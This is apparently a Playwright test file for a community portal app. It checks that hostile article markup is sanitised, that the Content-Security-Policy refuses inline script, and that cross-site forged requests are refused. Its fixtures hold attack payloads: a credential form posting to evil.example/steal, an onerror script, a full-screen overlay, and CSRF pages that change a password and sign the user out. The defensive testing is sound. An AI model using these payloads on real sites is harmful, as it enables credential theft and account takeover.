// What the browser enforces for the app: the article sanitizer against hostile markup (in
// Chromium, where DOMPurify runs as it does on a phone), and the app's Content-Security-Policy.
import assert from 'node:assert/strict';
import { createHash } from 'node:crypto';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { test } from 'node:test';
import type { Frame, Page } from 'playwright-core';
import { superRegister } from '../contract/super_register';
import { demoAccounts, eventually, expectCount, expectValue, journey, SERVLET, usePortal, WAIT_MS } from './fixtures';

// Registers the hooks that start and stop the portal, so it has to run at module level, and a
// second call throws. Both tests below share that portal, while each journey gets a browser
// context of its own.
usePortal();

/**
 * The markup below points at this origin and the first test routes it, so both must use the same
 * constant.
 */
const FOREIGN = 'https://evil.example';

// One article of hostile markup; each case names what of it must not survive.
const HOSTILE = [
  `<p data-case="text" style="text-align:center;color:rgb(1, 2, 3)"><strong>通知</strong> <a data-case="link" href="${FOREIGN}/a" target="_top">点此</a></p>`,
  `<img data-case="site-picture" src="/site/slides/slide1.png" alt="会场" usemap="#m"><map name="m"><area data-case="area" shape="rect" coords="0,0,300,300" href="${FOREIGN}/area"></map>`,
  `<form action="${FOREIGN}/steal"><input name="psw"><button formaction="${FOREIGN}/x">登录</button></form>`,
  `<base href="${FOREIGN}/"><meta http-equiv="refresh" content="0;url=${FOREIGN}/refresh"><link rel="stylesheet" href="${FOREIGN}/x.css">`,
  `<a data-case="overlay" href="${FOREIGN}/overlay" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;display:block;background:rgba(0,0,0,0.01)">全屏</a>`,
  `<div data-case="shifted" style="transform:translateY(-100vh);position:absolute;inset:0">移位</div>`,
  `<div data-case="app-class" class="window-cover" id="app">类</div>`,
  `<img data-case="foreign-picture" src="${FOREIGN}/track.gif"><img data-case="relative-foreign" src="//evil.example/p.gif">`,
  `<img data-case="srcset" src="/site/slides/slide2.png" srcset="${FOREIGN}/2x.png 2x">`,
  `<video data-case="video" src="${FOREIGN}/v.mp4" poster="${FOREIGN}/poster.png"></video><audio><source data-case="source" src="${FOREIGN}/a.mp3"></audio>`,
  `<table data-case="table" background="${FOREIGN}/bg.png"><tr><td data-case="cell" style="background:url(${FOREIGN}/cell.png);color:rgb(4, 5, 6)">格</td></tr></table>`,
  `<iframe src="${FOREIGN}/frame"></iframe><script>window.__articleScript = 1</script><img src="x" onerror="window.__articleScript = 2">`,
].join('\n');

test('a hostile article neither takes over the reader nor loads anything from another host', async (t) => {
  const foreignRequests: string[] = [];
  const app = await journey(t, {
    beforeOpen: async (page) => {
      await page.route(`${FOREIGN}/**`, (route) => {
        foreignRequests.push(route.request().url());
        return route.abort();
      });
      await page.route(`**${SERVLET}?*stype=sp*`, (route) =>
        route.fulfill({ contentType: 'application/json; charset=utf-8', body: JSON.stringify({ news: { TITLE: '一篇文章', CONTENT: HOSTILE } }) }),
      );
    },
  });
  await app.idle();
  await app.openWindow({ window: 'article', page: 'article', params: { article_id: '300001' } });
  await app.idle();
  const { page } = app;
  const body = page.locator('[data-window="article"] [data-article-body]');
  await body.locator('[data-case="text"]').waitFor();

  // No named helpers inside: the page runs this function's text as it stands.
  const found = await body.evaluate((root) => ({
    cases: Object.fromEntries(
      [...root.querySelectorAll('[data-case]')].map((el) => [
        el.getAttribute('data-case') ?? '',
        Object.fromEntries([...el.attributes].map((a) => [a.name, a.value])),
      ]),
    ),
    removed: ['form', 'input', 'button', 'base', 'meta', 'link', 'iframe', 'script', '[onerror]', '[class]', '[id]', '[formaction]'].filter(
      (selector) => root.querySelector(selector) !== null,
    ),
    positioned: [...root.querySelectorAll('[style]')].filter((el) => ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(el).position)).map((el) => el.outerHTML.slice(0, 120)),
    transformed: [...root.querySelectorAll('[style]')].filter((el) => getComputedStyle(el).transform !== 'none').map((el) => el.outerHTML.slice(0, 160)),
    script: (window as unknown as { __articleScript?: number }).__articleScript,
  }));
  const attr = (name: string, attribute: string): string | null => found.cases[name]?.[attribute] ?? null;
  const links = ['link', 'area', 'overlay'].map((name) => [attr(name, 'target'), attr(name, 'rel')]);
  const styles = ['overlay', 'shifted', 'cell', 'text'].map((name) => attr(name, 'style') ?? '');
  const media = {
    foreign: attr('foreign-picture', 'src'),
    relative: attr('relative-foreign', 'src'),
    srcset: attr('srcset', 'srcset'),
    video: [attr('video', 'src'), attr('video', 'poster')],
    source: attr('source', 'src'),
    table: attr('table', 'background'),
  };
  const kept = [attr('site-picture', 'src'), attr('srcset', 'src')];
  assert.deepEqual(links, Array(3).fill(['_blank', 'noopener noreferrer']));
  assert.deepEqual(found.removed, []);
  assert.deepEqual(found.positioned, []);
  assert.deepEqual(found.transformed, []);
  assert.deepEqual(
    styles.map((s) => /(^|[\s;])(position|inset|top|left|z-index|transform)\s*:|url\(/.test(s)),
    [false, false, false, false],
    styles.join(' | '),
  );
  assert.match(styles[2], /color: rgb\(4, 5, 6\)/, styles[2]);
  assert.match(styles[3], /text-align: ?center/);
  assert.deepEqual(media, { foreign: null, relative: null, srcset: null, video: [null, null], source: null, table: null });
  assert.deepEqual(kept, ['/site/slides/slide1.png', '/site/slides/slide2.png']);
  assert.equal(found.script, undefined);

  // The reader's header is still the reader's: its back button is what a tap there meets, once
  // the window has slid in (read again until it has: the slide may not have begun at the first read).
  const tapMeets = () =>
    page.evaluate(async () => {
      await Promise.all(
        document
          .getAnimations()
          .filter((animation) => animation.effect?.getComputedTiming().endTime !== Infinity)
          .map((animation) => animation.finished.catch(() => undefined)),
      );
      const header = document.querySelector('[data-window="article"] header');
      const box = document.querySelector('[data-window="article"] [data-back]')?.getBoundingClientRect();
      if (!header || !box) return { header: false, article: false };
      const el = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
      return { header: el !== null && header.contains(el), article: el?.closest('[data-article-body]') !== null };
    });
  await eventually(tapMeets, { header: true, article: false }, 'a tap on the back button meets the header');
  await page.waitForTimeout(300);
  assert.deepEqual(foreignRequests, []);
});

test("the app runs under its Content-Security-Policy, which refuses inline script", async (t) => {
  const violations: string[] = [];
  const app = await journey(t, {
    beforeOpen: (page) => {
      // The browser reports policy refusals on the console. Listening before the app opens also
      // catches those raised while it loads.
      page.on('console', (message) => {
        if (/Content Security Policy/i.test(message.text())) violations.push(message.text());
      });
    },
  });
  const { page } = app;
  // News on the home screen shows that the app really started under the policy, so the empty list
  // below is not that of a blank page.
  await page.locator('[data-window="index"] [data-page="index_content"] [data-news-item]').first().waitFor();
  await app.idle();
  // Fetched outside the page's scripts, just to read the headers sent with the app's document.
  const reply = await page.request.get(app.url);
  // 'self' must be the last source of the directive: "script-src 'self' 'unsafe-inline'" fails,
  // because a space follows instead of a semicolon or the end.
  assert.match(reply.headers()['content-security-policy'] ?? '', /script-src 'self'(;|$)/);
  assert.match(reply.headers()['content-security-policy'] ?? '', /frame-ancestors 'none'/);
  // Has to come before the inline script below, which adds a violation on purpose.
  assert.deepEqual(violations, []);

  const ran = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.__inline = 1';
    document.head.append(script);
    await new Promise((resolve) => setTimeout(resolve, 50));
    return (window as unknown as { __inline?: number }).__inline;
  });
  assert.equal(ran, undefined);
  // The refusal must also be reported. This shows that the listener works, and so gives the
  // earlier empty list its meaning.
  assert.equal(violations.length > 0, true);
});

// A framed outside page shares the tab's history with the app. Each way of adding entries to it,
// and the moment the back key comes: the first press closes the web-link window.
const OUTSIDE = 'https://outside.example';

/**
 * The outside page: `walk=n` follows its link n times once loaded (a new document each time), `cap`
 * fills the tab's history with 60 entries of its own; the last page it shows says so.
 */
function outsidePage(address: string): string {
  const url = new URL(address);
  const walk = Number(url.searchParams.get('walk') ?? '0');
  const next = new URL(url);
  next.searchParams.set('walk', String(walk - 1));
  return `<!doctype html><title>外站</title><h1>外站</h1><label>查询 <input id="q"></label><p id="n"></p><a id="next" href="${next.href}">下一页</a><script>
    addEventListener('load', () => setTimeout(() => {
      if (${walk} > 0) return document.getElementById('next').click();
      if (${url.searchParams.has('cap')}) for (let i = 1; i <= 60; i++) history.pushState({ i }, '', '#c' + i);
      document.getElementById('n').textContent = '已加 ' + history.length;
    }));
  </script>`;
}

/**
 * The browser's own back, as its back button takes it: a step back in the tab's history, which no
 * script of the page runs. The session is opened beforehand, so that the press follows at once.
 */
async function browserBackKey(page: Page): Promise<() => Promise<void>> {
  const cdp = await page.context().newCDPSession(page);
  return async () => {
    const { currentIndex, entries } = await cdp.send('Page.getNavigationHistory');
    await cdp.send('Page.navigateToHistoryEntry', { entryId: entries[currentIndex - 1].id });
  };
}

/** How many entries the browser keeps in a tab's history. */
const HISTORY_CAP = 50;

/** What the framed page does from here: `count` entries by pushing them or by moving to a fragment. */
const growHistory = (frame: Frame, count: number, by: 'push' | 'fragment' = 'push') =>
  frame.evaluate(
    ({ count, by }) => {
      const before = history.length;
      for (let i = 1; i <= count; i++) {
        if (by === 'push') history.pushState({ i }, '', `#p${i}`);
        else location.hash = `f${i}`;
      }
      return history.length - before;
    },
    { count, by },
  );

const backKeyCases: Array<{ name: string; query: string; beforeBack?: (page: Page, frame: Frame) => Promise<void> }> = [
  {
    name: 'once used, it pushes thirty entries just before the back key',
    query: '',
    beforeBack: async (page, frame) => {
      const field = page.frameLocator('[data-window="youwei_link"] iframe').getByLabel('查询');
      await field.fill('社保');
      await expectValue(field, '社保');
      assert.equal(await growHistory(frame, 30), 30);
    },
  },
  {
    name: 'it moves to twenty address fragments just before the back key',
    query: '',
    beforeBack: async (_page, frame) => assert.equal(await growHistory(frame, 20, 'fragment'), 20),
  },
  { name: 'it follows five links, a new document each', query: '?walk=5' },
  {
    name: 'it fills the history, then pushes entries just before the back key',
    query: '?cap',
    beforeBack: async (page, frame) => {
      // The browser keeps 50 entries, and past that the length no longer grows with what the
      // framed page adds: the app makes the history short again.
      await page.waitForFunction((cap) => history.length < cap - 10, HISTORY_CAP);
      // ... without moving the framed page from where it stands.
      await eventually(() => frame.evaluate(() => location.hash), '#c60', 'the framed page stays where it was');
      assert.equal(await growHistory(frame, 5), 5);
    },
  },
];

for (const { name, query, beforeBack } of backKeyCases) {
  test(`the first back key closes the web-link window whatever the framed page does with its history: ${name}`, async (t) => {
    const { page } = await journey(t, {
      beforeOpen: (page) => page.route(`${OUTSIDE}/**`, (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: outsidePage(route.request().url()) })),
      start: { window: 'youwei_link', page: 'youwei_link', params: { youwei_link_url: `${OUTSIDE}/page${query}`, youwei_link_title: '外站' } },
    });
    const framed = page.frameLocator('[data-window="youwei_link"] iframe');
    await framed.getByText(/^已加 \d+$/).waitFor();
    const frame = page.frames().find((f) => f.url().startsWith(OUTSIDE));
    assert.ok(frame, 'the outside page is framed');
    const back = await browserBackKey(page);
    await beforeBack?.(page, frame);
    await back();
    await page.locator('[data-window="youwei_link"]').waitFor({ state: 'detached', timeout: WAIT_MS });
    await expectCount(page.locator('[data-window="index"]:not([inert])'), 1, 'the home window is in front again');
  });
}

test('a page on another port of the same host changes nothing for the signed-in user', async (t) => {
  const app = await journey(t, { signedIn: demoAccounts.second });
  const { page, context } = app;
  const record = JSON.parse(app.user!.record) as Record<string, string>;
  const md5 = (text: string) => createHash('md5').update(text).digest('hex');
  const servlet = `${app.url}${SERVLET}`;
  // The attacker's pages: each sends its request as soon as it opens, as a form or a navigation.
  const fields = { ...record, id: record.id, psw: md5('taken-over') };
  const pages: Record<string, string> = {
    '/password': `<form id="f" method="post" action="${servlet}?message_id=super_register&stype=updatedata&ajax=true">${Object.entries(fields)
      .map(([name, value]) => `<input type="hidden" name="${name}" value="${String(value).replace(/"/g, '&quot;')}">`)
      .join('')}</form><script>document.getElementById('f').submit()</script>`,
    '/community': `<script>location.href = ${JSON.stringify(`${servlet}?ajax=true&message_id=super_shequ&stype=updateusercity&pageNo=1&id=${record.id}&cityid=0102`)}</script>`,
    '/signout': `<form id="f" method="post" action="${app.url}/commonservice/signout"></form><script>document.getElementById('f').submit()</script>`,
  };
  const attacker = createServer((request, response) => {
    response.setHeader('content-type', 'text/html; charset=utf-8');
    response.end(`<!doctype html><title>抽奖</title>${pages[request.url ?? ''] ?? ''}`);
  });
  await new Promise<void>((resolve) => attacker.listen(0, '127.0.0.1', resolve));
  t.after(() => attacker.close());
  const attackerUrl = `http://127.0.0.1:${(attacker.address() as AddressInfo).port}`;
  assert.notEqual(attackerUrl, app.url);

  for (const path of Object.keys(pages)) {
    const tab = await context.newPage();
    const answered = tab.waitForResponse((response) => response.url().startsWith(app.url));
    await tab.goto(`${attackerUrl}${path}`);
    assert.equal((await answered).status(), 403, `${path} is refused`);
    await tab.close();
  }

  // Still signed in, with the community and the password as they were.
  const status = await page.evaluate(async (address) => (await fetch(address)).status, `${SERVLET}?ajax=true&message_id=super_youwei&stype=getorderread&pageNo=1&userid=${record.id}`);
  assert.equal(status, 200, 'the session is alive');
  const again = await app.servlet(superRegister.checklogin, { username: demoAccounts.second.phone, password: md5(demoAccounts.second.password) });
  assert.equal(again.DATA.result.success, true, 'the password is unchanged');
  assert.equal(again.DATA.result.userinfo?.userCityId, record.userCityId, 'the community is unchanged');
});

test("a news picture on another host leaves the sign-in alone", async (t) => {
  let converted = 0;
  const app = await journey(t, {
    signedIn: true,
    beforeOpen: async (page) => {
      // The home screen's news names a picture of another site; the portal will not convert it.
      await page.route(/stype=indexlist2/, async (route) => {
        const response = await route.fetch();
        const envelope = (await response.json()) as { indexlist2: Array<Record<string, string>> };
        envelope.indexlist2 = envelope.indexlist2.map((item) => ({ ...item, titlepicurl: `${FOREIGN}/picture.png` }));
        await route.fulfill({ response, json: envelope });
      });
      page.on('response', (response) => {
        if (/stype=pic&/.test(response.url()) && response.url().includes(encodeURIComponent(FOREIGN))) converted++;
      });
    },
  });
  const { page } = app;
  await page.getByRole('alertdialog').filter({ hasText: '因网络问题，内容加载失败' }).first().waitFor();
  assert.ok(converted > 0, 'the picture was asked for');
  await app.idle();
  assert.equal(await page.getByText('登录已失效，请重新登录').count(), 0);
  assert.notEqual(await app.store.get('kolvane_logininfo'), '');
});
